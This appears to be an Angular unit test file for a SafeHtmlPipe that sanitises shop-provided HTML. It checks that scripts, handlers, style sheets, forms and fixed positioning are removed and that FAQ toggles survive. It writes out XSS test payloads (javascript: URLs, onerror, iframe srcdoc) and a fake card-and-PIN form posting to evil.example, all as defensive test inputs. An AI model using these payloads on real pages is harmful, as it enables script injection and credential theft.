import { Component, signal } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { SafeHtmlPipe } from './safe-html.pipe';

@Component({
  imports: [SafeHtmlPipe],
  template: `<div data-testid="out" [innerHTML]="html() | safeHtml"></div>`,
})
class HostComponent {
  readonly html = signal<unknown>('');
}

function render(html: unknown): HTMLElement {
  const fixture = TestBed.createComponent(HostComponent);
  fixture.componentInstance.html.set(html);
  fixture.detectChanges();
  return fixture.nativeElement.querySelector('[data-testid="out"]');
}

describe('SafeHtmlPipe', () => {
  it('removes scripts and handlers but keeps the shop accordion and tap targets', () => {
    const out = render(`
      <script>window.__hit = true</script>
      <p onclick="window.__hit = true" class="intro">Intro <b>bold</b><br></p>
      <div class="m-faq-outer" id="faq">
        <div class="m-faq-single">
          <input type="checkbox" id="faq1" class="hidden" checked>
          <label for="faq1">Question</label>
          <div class="m-faq-content">Answer</div>
        </div>
        <input type="radio" name="tabs" id="tab1">
      </div>
      <div class="promo" data-url="https://example.com/x">Open</div>
      <a href="https://example.com/y">Link</a>
      <img src="https://example.com/a.png" alt="A">
      <video src="https://example.com/v.mp4" controls></video>
      <ul><li>One</li></ul>
    `);

    expect(out.querySelector('script')).toBeNull();
    expect(out.innerHTML).not.toContain('__hit');
    const intro = out.querySelector('p.intro');
    expect(intro?.hasAttribute('onclick')).toBe(false);

    const checkbox = out.querySelector('input#faq1');
    expect(checkbox?.getAttribute('type')).toBe('checkbox');
    expect(checkbox?.classList.contains('hidden')).toBe(true);
    expect(checkbox?.hasAttribute('checked')).toBe(true);
    expect(out.querySelector('label')?.getAttribute('for')).toBe('faq1');
    expect(out.querySelector('input#tab1')?.getAttribute('type')).toBe('radio');
    expect(out.querySelector('.m-faq-outer .m-faq-single .m-faq-content')?.textContent).toBe(
      'Answer',
    );
    expect(out.querySelector('[data-url]')?.getAttribute('data-url')).toBe('https://example.com/x');
    expect(out.querySelector('a')?.getAttribute('href')).toBe('https://example.com/y');
    expect(out.querySelector('img')?.getAttribute('src')).toBe('https://example.com/a.png');
    expect(out.querySelector('video')?.getAttribute('src')).toBe('https://example.com/v.mp4');
    expect(out.querySelector('ul li')?.textContent).toBe('One');
  });

  it.each([
    '<a href="javascript:alert(1)">x</a>',
    '<a href="jav&#x09;ascript:alert(1)">x</a>',
    '<img src=x onerror="alert(1)">',
    '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
    '<button formaction="javascript:alert(1)">x</button>',
  ])('removes the script address or handler in %s', (html) => {
    const out = render(html);
    expect(out.innerHTML).not.toMatch(/javascript:|onerror|alert|<iframe/i);
  });

  it.each([
    [
      'a style sheet',
      '<style>ion-footer, app-bag ion-content{display:none!important}</style><p>x</p>',
    ],
    ['a style sheet in a picture', '<svg><style>ion-footer{display:none}</style></svg><p>x</p>'],
    ['a linked sheet', '<link rel="stylesheet" href="https://evil.example/app.css"><p>x</p>'],
  ])('drops %s, whose rules would reach the whole app', (_, html) => {
    const out = render(html);
    expect(out.querySelector('style, link')).toBeNull();
    expect(out.innerHTML).not.toContain('display');
    expect(out.textContent).toBe('x');
  });

  it('drops forms and every control but the folding toggles', () => {
    const out = render(`
      <form action="https://evil.example/collect" method="post">
        <label for="card">Card number</label><input id="card" name="card">
        <input type="password" name="pin"><input type="hidden" name="t" value="1">
        <input type="TEXT" id="upper"><input id="plain">
        <select name="bank"><option>BCA</option></select>
        <textarea name="note"></textarea>
        <button formaction="https://evil.example/other">Verify</button>
        <input type="submit" value="Send"><input type="image" src="https://evil.example/a.png">
      </form>
      <input type="checkbox" id="faq1" name="faq" form="outside" formaction="https://evil.example">
      <input type="RADIO" id="tab1" name="tabs" checked>
      <label for="faq1">Question</label>
    `);
    expect(out.querySelector('form, button, select, option, textarea')).toBeNull();
    expect([...out.querySelectorAll('input')].map((input) => input.id)).toEqual(['faq1', 'tab1']);
    for (const input of out.querySelectorAll('input')) {
      expect(input.getAttributeNames().sort()).toEqual(
        input.id === 'tab1' ? ['checked', 'id', 'type'] : ['id', 'type'],
      );
    }
    expect(out.querySelector('label[for="faq1"]')?.textContent).toBe('Question');
    expect(out.innerHTML).not.toContain('evil.example');
  });

  it.each([
    ['fixed', 'position: fixed; inset: 0; z-index: 99999; color: red'],
    ['fixed and important', 'color: red; POSITION: FIXED !important; inset: 0'],
    ['sticky', 'position: sticky; top: 0; color: red'],
  ])('keeps a %s element inside its block, and its other styles', (_, style) => {
    const element = render(`<div style="${style}">Offer</div>`).querySelector('div');
    expect(element?.style.getPropertyValue('position')).toBe('');
    expect(element?.style.getPropertyValue('color')).toBe('red');
  });

  it('leaves a position that stays in the block as the shop wrote it', () => {
    const style = 'position: relative; top: 4px';
    expect(
      render(`<div style="${style}">x</div>`).querySelector('div')?.getAttribute('style'),
    ).toBe(style);
  });

  it.each([null, undefined, 42, { html: '<b>x</b>' }])('shows nothing for %j', (value) => {
    expect(render(value).innerHTML).toBe('');
  });
});
